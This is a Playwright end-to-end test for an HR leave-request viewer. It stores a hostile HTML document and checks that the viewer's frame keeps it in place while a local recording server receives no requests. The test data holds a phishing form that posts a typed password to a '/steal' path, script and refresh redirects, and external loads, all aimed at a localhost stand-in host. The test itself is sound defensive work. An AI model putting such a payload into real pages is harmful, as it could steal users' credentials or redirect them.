/*
 * Stores a request whose document is hostile HTML, opens it in the viewer as budi, and checks that
 * the document stays on screen while a second local server receives nothing. The setup hook
 * restarts the backend and starts that server; the test takes its port, builds the HTML around it
 * and stores the result through the backend's own API. The server's handler writes what reaches it
 * into a shared array. That array is compared with an empty one at the very end, after the clicks,
 * the waits and a forced navigation.
 */
import { readFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import { join } from 'node:path';

import type { Page } from '@playwright/test';

import { DATA_DIR } from './support/backend';
import { expect, restartBackendFresh, test } from './support/fixtures';
import { login } from './support/login';

/**
 * Set here rather than asked of the numbering; the test stores the request under it and later
 * finds the list entry by the same text.
 */
const MSG_NO = 'TMD/IZN2612950';
/**
 * The marker for "still in place": if the frame went elsewhere, this text would be gone.
 */
const SHOWN = 'DOKUMEN UJI TIDAK BERBAHAYA';

// A stored document that tries every way out a request has: scripts, style sheets, pictures,
// frames, a form that posts what the approver types, links of each target, a refresh.
const hostile = (ELSEWHERE: string) => `<!DOCTYPE html><html><head>
<meta http-equiv="refresh" content="1;url=${ELSEWHERE}/refresh">
<meta http-equiv="&#x72;efresh" content="1;url=${ELSEWHERE}/refresh-encoded">
<link rel="stylesheet" href="${ELSEWHERE}/evil.css">
<link rel="prefetch" href="${ELSEWHERE}/prefetch">
<script src="${ELSEWHERE}/evil.js"></script>
<script>location = '${ELSEWHERE}/location';</script>
<style>@import url(${ELSEWHERE}/import.css); body { background: url(${ELSEWHERE}/bg.png); }</style>
</head><body onload="location = '${ELSEWHERE}/onload'">
<p>${SHOWN}</p>
<img src="${ELSEWHERE}/pixel.png" alt="">
<iframe src="${ELSEWHERE}/frame"></iframe>
<form action="${ELSEWHERE}/steal" method="post">
  <input name="password" type="password" aria-label="Password lagi">
  <button type="submit">Kirim ulang</button>
</form>
<a href="${ELSEWHERE}/self" target="_self">link self</a>
<a href="${ELSEWHERE}/top" target="_top">link top</a>
<a href="${ELSEWHERE}/blank" target="_blank">link blank</a>
<a href="${ELSEWHERE}/plain">link plain</a>
<a href="javascript:location='${ELSEWHERE}/javascript'">link script</a>
</body></html>`;

/** A backend call made in the page's own browser context, so with its login session. */
async function call(page: Page, name: string, body: unknown) {
  // Read at call time, not on import, so the values are those on disk after the restart in the
  // setup hook.
  const { clientId, clientKey } = JSON.parse(
    readFileSync(join(DATA_DIR, 'demo-settings.json'), 'utf8'),
  ) as { clientId: string; clientKey: string };
  // The order is fixed: the token from this answer goes into the Authorization header of the next
  // post.
  const shake = await page.request.post('/api/hr', { data: { id: clientId, key: clientKey } });
  const { token } = (await shake.json()) as { token: string };
  const reply = await page.request.post(`/hr/${name}`, {
    data: body,
    headers: { Authorization: `Bearer ${token}` },
  });
  return (await reply.json()) as { status: string; data: unknown; message: string };
}

// Another origin on this machine, which records every request that reaches it.
let elsewhere: Server;
/**
 * An entry reads like "POST /steal", so a failing comparison names the way out that was used.
 */
const reached: string[] = [];

test.beforeAll(async () => {
  await restartBackendFresh();
  elsewhere = createServer((req, res) => {
    reached.push(`${req.method} ${req.url}`);
    res.end();
  });
  // Port 0 lets the system pick a free one. The hook waits for the listening callback, since the
  // port can be read only after that.
  await new Promise<void>((done) => elsewhere.listen(0, '127.0.0.1', done));
});

test.afterAll(async () => {
  await new Promise((done) => elsewhere.close(done));
});

test('a hostile stored document stays in place and sends nothing to another origin', async ({
  page,
}) => {
  const { port } = elsewhere.address() as { port: number };
  await login(page, 'budi');
  const stored = await call(page, 'formIzin', {
    msgType: 'HRD-IZIN',
    form: {
      msg_no: MSG_NO,
      msg_from: 'budi',
      user: 'budi',
      aprv_to: '["sari"]',
      msg_to: '[]',
      filetime: 'budi/261201-095959',
      fkemp: '101',
      fkmsgtype: 'HRD-IZIN',
      msg_type: 'FORM IZIN',
      html: hostile(`http://127.0.0.1:${port}`),
    },
  });
  // Without a stored document the empty list at the end would prove nothing.
  expect(stored).toMatchObject({ status: 'success', data: '' });

  // The request was stored past the app's own form, so the page is loaded again before the list is
  // opened.
  await page.reload();
  await page.getByRole('tab', { name: 'Proses', exact: true }).click();
  await page.getByRole('button', { name: MSG_NO, exact: true }).click();
  const frame = page.frameLocator('iframe[title="document"]');
  const shown = frame.getByText(SHOWN, { exact: true });
  await expect(shown).toBeVisible();
  const viewerUrl = page.url();

  await frame.getByLabel('Password lagi').fill('rahasia');
  // Enter in a field submits the form without the button; the click below tries the second route.
  await frame.getByLabel('Password lagi').press('Enter');
  await expect(shown).toBeVisible();
  await frame.getByRole('button', { name: 'Kirim ulang' }).click();
  await expect(shown).toBeVisible();
  for (const link of ['link self', 'link top', 'link blank', 'link plain', 'link script']) {
    await frame.getByText(link, { exact: true }).click();
    await expect(shown).toBeVisible();
    // A link aimed at the top window would change the outer page, not the frame, so the address is
    // checked as well as the text.
    expect(page.url()).toBe(viewerUrl);
  }
  // The refresh asked for one second; wait past it before looking again.
  await page.waitForTimeout(1500);
  await expect(shown).toBeVisible();

  // Should anything leave the document all the same, the viewer loads it again.
  const handle = await page.locator('iframe[title="document"]').elementHandle();
  // Runs inside the frame. The blank page needs no server, so this step cannot add an entry to the
  // recorded requests.
  await (await handle!.contentFrame())!.evaluate(() => {
    window.location.href = 'about:blank';
  });
  await expect(shown).toBeVisible();

  expect(page.url()).toBe(viewerUrl);
  expect(reached).toEqual([]);
});
